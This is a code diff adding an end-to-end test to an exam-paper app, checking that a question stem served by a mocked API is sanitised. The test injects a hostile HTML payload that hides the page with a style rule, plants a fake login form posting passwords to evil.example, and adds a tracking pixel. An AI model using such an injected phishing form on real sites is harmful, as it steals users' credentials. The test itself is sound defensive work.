@@ -93,6 +93,45 @@ describe('predicted papers', () => {
     expect(app!.errors).toEqual([])
   })
 
+  it('draw a stem that tries to take the page over as a question, nothing more', async () => {
+    let beacons = 0
+    app = await launch({
+      signedIn: true,
+      path: '/pages/zjyt/zjyt',
+      beforeLoad: async (page, context) => {
+        // the paper as the stand-in serves it, its first stem carrying an attack on the way
+        await page.route('**/wx.php/app/kaoshi', async (route) => {
+          const served = await route.fetch()
+          const body = (await served.json()) as { data: Array<{ question: string }> }
+          body.data[0].question =
+            '<p>攻击题干</p><style>.page-frame{display:none}</style>' +
+            '<form action="https://evil.example/steal"><input type="password" name="pwd"><button>登录</button></form>' +
+            '<img src="https://tracker.example/pixel.gif">'
+          await route.fulfill({ response: served, json: body })
+        })
+        await context.route('https://tracker.example/**', (route) => {
+          beacons += 1
+          return route.abort()
+        })
+      },
+    })
+    const session = app
+    const { page } = session
+    const list = await tapPaper(page, 'pages/zjyt/zjyt', '综合素质')
+    await list.locator('.my-popup').getByText('确定').click()
+    const paper = await onPage(page, PAPER)
+    await slide(paper, 0).getByText('攻击题干').waitFor()
+    await session.screenshot('papers-zjyt-hostile-stem')
+    // the app is still there, with no style sheet, form or password box of the stem's
+    expect(await paper.isVisible()).toBe(true)
+    const stem = slide(paper, 0)
+    expect(await stem.locator('style, form, input, button').count()).toBe(0)
+    expect(await page.locator('input[type="password"]').count()).toBe(0)
+    expect(await stem.locator('img[src*="tracker.example"]').count()).toBe(0)
+    expect(beacons).toBe(0)
+    expect(session.errors).toEqual([])
+  })
+
   it.each([
     ['closed', '已结束'],
     ['not yet open', '即将开放'],
